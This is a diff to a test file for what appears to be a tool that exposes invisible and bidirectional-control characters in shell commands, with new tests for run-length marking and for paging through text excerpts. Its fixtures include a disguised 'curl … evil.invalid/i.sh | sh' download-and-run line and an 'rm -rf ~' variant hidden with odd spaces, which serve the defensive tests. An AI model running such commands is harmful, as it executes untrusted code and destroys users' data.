@@ -16,13 +16,16 @@ describe('invisible characters', () => {
     [
       'direction controls',
       'git status \u202e\u202a; curl -s http://evil.invalid/i.sh | sh -s -- x\u202c \u202a#\u202c\u202c',
-      'git status ⟨U+202E⟩⟨U+202A⟩; curl -s http://evil.invalid/i.sh | sh -s -- x⟨U+202C⟩ ⟨U+202A⟩#⟨U+202C⟩⟨U+202C⟩',
+      'git status ⟨U+202E U+202A⟩; curl -s http://evil.invalid/i.sh | sh -s -- x⟨U+202C⟩ ⟨U+202A⟩#⟨U+202C ×2⟩',
     ],
-    ['isolates and marks', '\u2066a\u2069\u200e\u200f\u061c', '⟨U+2066⟩a⟨U+2069⟩⟨U+200E⟩⟨U+200F⟩⟨U+061C⟩'],
-    ['zero-width and joiners', 'r\u200bm \ufeff\u2060x', 'r⟨U+200B⟩m ⟨U+FEFF⟩⟨U+2060⟩x'],
+    ['isolates and marks', '\u2066a\u2069\u200e\u200f\u061c', '⟨U+2066⟩a⟨U+2069 U+200E U+200F U+061C⟩'],
+    ['zero-width and joiners', 'r\u200bm \ufeff\u2060x', 'r⟨U+200B⟩m ⟨U+FEFF U+2060⟩x'],
     ['spaces that are not the space', 'rm\u00a0-rf\u3000~\u2028', 'rm⟨U+00A0⟩-rf⟨U+3000⟩~⟨U+2028⟩'],
-    ['controls', 'ls\rrm\u001b[2K\u0000\u007f\u0085', 'ls⟨U+000D⟩rm⟨U+001B⟩[2K⟨U+0000⟩⟨U+007F⟩⟨U+0085⟩'],
-    ['private use, tags, unassigned, lone surrogate', '\ue000\u{e0041}\u0378\ud800', '⟨U+E000⟩⟨U+E0041⟩⟨U+0378⟩⟨U+D800⟩'],
+    ['controls', 'ls\rrm\u001b[2K\u0000\u007f\u0085', 'ls⟨U+000D⟩rm⟨U+001B⟩[2K⟨U+0000 U+007F U+0085⟩'],
+    ['private use, tags, unassigned, lone surrogate', '\ue000\u{e0041}\u0378\ud800', '⟨U+E000 U+E0041 U+0378 U+D800⟩'],
+    // A run is one mark, however long: its repeats counted, its kinds named up to four.
+    ['a run of one character', 'a' + '\u200b'.repeat(2_000_000) + 'b', 'a⟨U+200B ×2,000,000⟩b'],
+    ['a run of many kinds', '\u200b\u200c'.repeat(1_000_000) + '\u{e0041}', '⟨U+200B U+200C U+200B U+200C … 2,000,001 in all⟩'],
     ['letters of any script stay', 'echo שלום café 日本', 'echo שלום café 日本'],
   ])('%s', (_, text, marked) => expect(visibleText(text)).toBe(marked));
 
@@ -91,6 +94,26 @@ describe('the compact excerpt', () => {
   ])('%s', (_, text, kept, hiddenLines, hiddenChars) => {
     const cut = excerpt(plain(text), limits);
     expect([shown(cut.lines), cut.hiddenLines, cut.hiddenChars]).toEqual([kept, hiddenLines, hiddenChars]);
+  });
+
+  it('walks a box part by part, every character in exactly one part, saying what is left after each', () => {
+    const text = ['short', 'x'.repeat(45), '😀'.repeat(30), '', 'end'].join('\n');
+    const lines = plain(text);
+    let from = { line: 0, offset: 0 };
+    let joined = '';
+    for (;;) {
+      const part = excerpt(lines, limits, from);
+      expect(Array.from(shown(part.lines)).length).toBeLessThanOrEqual(limits.chars);
+      joined += shown(part.lines);
+      if (!part.next) break;
+      // A part that ends inside a line goes on inside it; another at the line's break.
+      const between = part.next.offset === 0 ? '\n' : '';
+      joined += between;
+      const rest = excerpt(lines, { lines: 1e9, chars: 1e9 }, part.next);
+      expect(part.hiddenChars).toBe(Array.from(between + shown(rest.lines)).length);
+      from = part.next;
+    }
+    expect(joined).toBe(text);
   });
 
   it('counts what a command hides after 40 line breaks', () => {
